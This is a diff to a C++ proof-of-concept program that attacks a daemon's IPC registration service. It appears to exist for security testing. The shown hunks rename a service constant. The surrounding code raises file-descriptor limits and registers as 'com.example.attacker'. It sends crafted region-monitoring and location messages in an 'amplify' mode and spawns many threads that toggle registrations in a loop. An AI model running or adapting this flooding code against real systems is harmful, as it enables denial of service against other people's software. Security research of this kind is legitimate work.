@@ -33,7 +33,7 @@
 #include <thread>
 #include <vector>
 
-#include "Client/TPClientMessages.h"
+#include "Protocol/TPProtocolNames.h"
 #include "Daemon/Core/TPConnection.h"
 #include "Daemon/Core/TPConnectionMessage.h"
 #include "MiG/TPMigRoutines.h"
@@ -111,7 +111,7 @@ int main(int argc, char** argv) {
         limit.rlim_cur = limit.rlim_max;
         setrlimit(RLIMIT_NOFILE, &limit);
     }
-    const std::string registrationPath = TPIPCServicePath(kTPClientRegistrationServiceName, true);
+    const std::string registrationPath = TPIPCServicePath(kTPDaemonRegistrationServiceName, true);
     std::vector<int> held;
     std::vector<std::unique_ptr<TPConnection>> connections;
     std::atomic<bool> stop{false};
@@ -146,7 +146,7 @@ int main(int argc, char** argv) {
             }
         }
     } else if (mode == "amplify") {
-        auto c = std::make_unique<TPConnection>(kTPClientRegistrationServiceName, queue);
+        auto c = std::make_unique<TPConnection>(kTPDaemonRegistrationServiceName, queue);
         c->sendMessage(TPConnectionMessage(kTPConnectionMessageRegistration, registration("com.example.attacker")));
         c->sendMessage(TPConnectionMessage(kTPConnectionMessageRegionMonitoring, TPNameValuePair(diamond(count))));
         c->sendMessage(TPConnectionMessage(kTPConnectionMessageLocation, TPNameValuePair(diamond(count))));
@@ -155,7 +155,7 @@ int main(int argc, char** argv) {
         for (int i = 0; i < count; ++i) {
             threads.emplace_back([&, i] {
                 auto q = TPDispatchQueue::create("attacker.toggle");
-                auto c = std::make_unique<TPConnection>(kTPClientRegistrationServiceName, q);
+                auto c = std::make_unique<TPConnection>(kTPDaemonRegistrationServiceName, q);
                 std::string id = "com.example.toggler" + std::to_string(i);
                 c->sendMessage(TPConnectionMessage(kTPConnectionMessageRegistration, registration(id.c_str())));
                 for (bool on = true; !stop.load(); on = !on) {
